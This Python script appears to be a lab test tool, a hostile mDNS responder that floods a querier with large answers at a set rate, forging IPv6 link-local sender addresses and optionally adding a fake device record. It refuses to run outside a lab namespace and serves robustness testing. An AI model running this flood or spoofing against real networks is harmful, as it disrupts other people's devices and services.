#!/usr/bin/env python3
"""A hostile multicast DNS responder for the lab: once it has seen a one-shot
query for _http._tcp.local (from a port other than 5353), it floods the
querier with answers from port 5353, at a given rate, for a given time.

Over IPv6 every answer comes from a sender address of its own (forged
link-local addresses fe80::f:..., sent with IPV6_FREEBIND, so none has to
exist), unless --senders bounds their number; over IPv4 from the interface's
own address. By default an answer holds --records bare records (12 bytes
each, 680 make a datagram of about 8 KB) and names no supported model, so it
starts no device query; --supported adds a TXT record of a supported model
and the namespace's own IPv4 address as its A record (one device, queried
once, answering nothing).

    mdnsflood.py [--interface eth0] [--rate 10000] [--seconds 30]
                 [--records 680] [--senders 0] [--families both|ipv4|ipv6]
                 [--supported]

First line on stdout: {"ok":true,"event":"ready"}; once the flood has run:
{"event":"done","sent":N,"seconds":S}. SIGTERM ends it early (with the done
line). Refused outside a lab network namespace.
"""

import argparse
import ipaddress
import json
import os
import select
import signal
import socket
import struct
import sys
import time

from mdns import PORT, in_lab_namespace, join_groups, receive_service_query

TYPE_NULL, TYPE_TXT, TYPE_A = 10, 16, 1


def labels(name):
    out = b""
    for label in name.split("."):
        raw = label.encode()
        out += bytes([len(raw)]) + raw
    return out + b"\0"


def flood_answer(records, supported, own_ipv4):
    """A response of `records` bare records whose owner names all point at
    the first one; with `supported`, a device's TXT and A record besides."""
    body = b""
    count = records
    first = 12
    owner = labels("flood.local")
    body += owner + struct.pack("!HHIH", TYPE_NULL, 1, 120, 0)
    for _ in range(records - 1):
        body += struct.pack("!H", 0xC000 | first) + struct.pack("!HHIH", TYPE_NULL, 1, 120, 0)
    if supported:
        txt = b"".join(bytes([len(t)]) + t for t in (b"SN=9900001", b"MT=9900001", b"domain=Flood"))
        body += labels("Zarn 2 LAN DINrail 4TE 9900001._http._tcp.local")
        body += struct.pack("!HHIH", TYPE_TXT, 1, 120, len(txt)) + txt
        body += labels("zarn-9900001.local") + struct.pack("!HHIH", TYPE_A, 1, 120, 4)
        body += socket.inet_aton(own_ipv4)
        count += 2
    return struct.pack("!HHHHHH", 0, 0x8400, 0, count, 0, 0) + body


def own_ipv4(interface):
    """The first IPv4 address of the interface, from `ip`'s output."""
    import subprocess
    out = subprocess.run(["ip", "-4", "-o", "addr", "show", "dev", interface],
                         capture_output=True, text=True, check=True).stdout.split()
    for i, word in enumerate(out):
        if word == "inet":
            return out[i + 1].split("/")[0]
    raise RuntimeError("no IPv4 address on " + interface)


def main(argv):
    p = argparse.ArgumentParser(description=__doc__)
    p.add_argument("--interface", default="eth0")
    p.add_argument("--rate", type=float, default=10000.0, help="answers per second")
    p.add_argument("--seconds", type=float, default=30.0)
    p.add_argument("--records", type=int, default=680)
    p.add_argument("--senders", type=int, default=0, help="forged IPv6 senders to rotate (0: all new)")
    p.add_argument("--families", choices=("both", "ipv4", "ipv6"), default="both")
    p.add_argument("--supported", action="store_true")
    args = p.parse_args(argv)

    stop = []
    signal.signal(signal.SIGTERM, lambda *_: stop.append(True))
    try:
        if not in_lab_namespace():
            raise RuntimeError("the flood runs only inside a lab network namespace")
        index = socket.if_nametoindex(args.interface)
        address = own_ipv4(args.interface)
        answer = flood_answer(args.records, args.supported, address)
        v4, v6 = join_groups(index, freebind=True)
        for sock in (v4, v6):
            sock.setsockopt(socket.SOL_SOCKET, socket.SO_SNDBUF, 4 << 20)
    except Exception as error:
        print(json.dumps({"ok": False, "event": "failed", "error": "%s: %s" % (type(error).__name__, error)}),
              flush=True)
        sys.exit(2)
    print(json.dumps({"ok": True, "event": "ready"}), flush=True)

    queriers = {}  # family -> (socket, target)
    wanted = {"both": (4, 6), "ipv4": (4,), "ipv6": (6,)}[args.families]
    sent = 0
    started = None
    base = int(ipaddress.IPv6Address("fe80::f:0:0"))
    while not stop:
        now = time.monotonic()
        if started is not None and now - started >= args.seconds:
            break
        ready, _, _ = select.select([v4, v6], [], [], 0 if queriers else 0.5)
        for sock in ready:
            try:
                query = receive_service_query(sock)
            except OSError:
                continue
            family = 6 if sock is v6 else 4
            if query is None or query[2][1] == PORT or family not in wanted:
                continue
            sender = query[2]
            queriers[family] = (sock, sender)
            if started is None:
                started = time.monotonic()
        if not queriers:
            continue
        due = int(args.rate * (time.monotonic() - started)) - sent
        targets = list(queriers.values())
        for _ in range(max(0, min(due, 1000))):
            sock, target = targets[sent % len(targets)]
            try:
                if sock is v6:
                    n = sent % args.senders if args.senders > 0 else sent
                    source = ipaddress.IPv6Address(base + n + 1)
                    info = source.packed + struct.pack("@I", index)
                    sock.sendmsg([answer], [(socket.IPPROTO_IPV6, socket.IPV6_PKTINFO, info)], 0, target)
                else:
                    sock.sendto(answer, target)
            except OSError:
                pass
            sent += 1
        if due <= 0:
            time.sleep(0.001)
    seconds = time.monotonic() - started if started is not None else 0.0
    print(json.dumps({"event": "done", "sent": sent, "seconds": round(seconds, 3)}), flush=True)


if __name__ == "__main__":
    main(sys.argv[1:])
